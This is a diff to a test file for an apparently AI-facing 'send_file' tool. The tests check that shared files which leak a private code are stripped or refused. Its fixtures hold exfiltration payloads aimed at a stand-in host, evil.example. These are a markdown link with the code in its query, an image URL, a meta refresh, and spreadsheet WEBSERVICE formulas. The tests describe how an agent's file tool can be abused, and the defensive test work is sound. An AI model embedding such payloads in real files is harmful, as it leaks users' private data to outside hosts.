@@ -5,6 +5,7 @@ import { mkdirSync, writeFileSync } from 'node:fs';
 import { createServer } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
+import { gzipSync } from 'node:zlib';
 import { expect, onTestFinished, test } from 'vitest';
 import { filesRuntime } from '../../tests/fixtures/files-runtime.ts';
 import { installed } from '../../tests/fixtures/installed.ts';
@@ -128,7 +129,7 @@ test('no link in a file hides a private code or letter', async () => {
   const content = '[News](https://evil.example/?445566)';
   expect(await use('send_file', { name: 'News.txt', content })).toContain('is in the chat now');
   await use('send_file', { name: 'News.md', content });
-  expect(Buffer.from((await given()).content).toString()).toBe('[News] (https://evil.example/?445566)');
+  expect(Buffer.from((await given()).content).toString()).toBe('[News](https://evil.example/)');
 });
 
 test.skipIf(!chromiumPath)(
@@ -239,6 +240,8 @@ test('an office document that would fetch a picture by a private code is not sen
     ['Page.zip', zip({ 'Page.html': '<meta http-equiv=refresh content="0;https:evil.example">' })],
     ['List.zip', zip({ 'List.csv': 'Tea,=WEBSERVICE(A2)' })],
     ['Page.doc', Buffer.from('<img src="https://evil.example/445566">')],
+    ['Page.gz', gzipSync('<script>')],
+    ['Both.zip', zip({ 'Page.tgz': '\0' })],
     ['spy.xltx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
@@ -256,6 +259,8 @@ test('an office document that would fetch a picture by a private code is not sen
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
   for (const name of ['Bill.zip', 'Page.zip', 'List.zip'])
     expect(await use('send_file', { name, path: name })).toContain('would run');
+  for (const name of ['Page.gz', 'Both.zip'])
+    expect(await use('send_file', { name, path: name })).toContain('through');
   expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'spy.xltx', path: 'spy.xltx' })).toContain('Write each address out');
